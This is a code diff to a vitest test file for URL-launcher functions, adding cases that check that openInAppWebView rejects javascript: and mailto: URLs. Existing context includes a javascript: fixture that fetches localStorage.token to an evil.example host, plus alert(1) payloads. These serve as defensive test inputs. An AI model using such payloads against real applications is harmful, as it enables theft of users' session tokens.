@@ -1,6 +1,6 @@
 import { afterEach, describe, expect, it } from 'vitest';
 import { captureLog, setLogSink, stopCapture } from '../core/utils/logger';
-import { openExternalLink, useExternalOpener } from './urlLauncher';
+import { openExternalLink, openInAppWebView, useExternalOpener } from './urlLauncher';
 
 setLogSink(() => {});
 
@@ -56,5 +56,24 @@ describe('openExternalLink', () => {
     await openExternalLink('javascript:fetch("https://evil.example/?t="+localStorage.token)');
     expect(log.join('\n')).not.toContain('evil.example');
     expect(log.join('\n')).toContain('(javascript:)');
+  });
+});
+
+describe('openInAppWebView', () => {
+  it.each<[string, string | null]>([
+    ['https://example.com/a', 'https://example.com/a'],
+    ['http://example.com', 'http://example.com/'],
+    ['mailto:team@example.com', null],
+    ['javascript:alert(1)', null],
+    ['https://javascript:alert(1)', null],
+  ])('%s', async (url, expected) => {
+    const opened: string[] = [];
+    const restore = useExternalOpener((href) => opened.push(href));
+    try {
+      expect(await openInAppWebView(url)).toBe(expected !== null);
+    } finally {
+      restore();
+    }
+    expect(opened).toEqual(expected === null ? [] : [expected]);
   });
 });
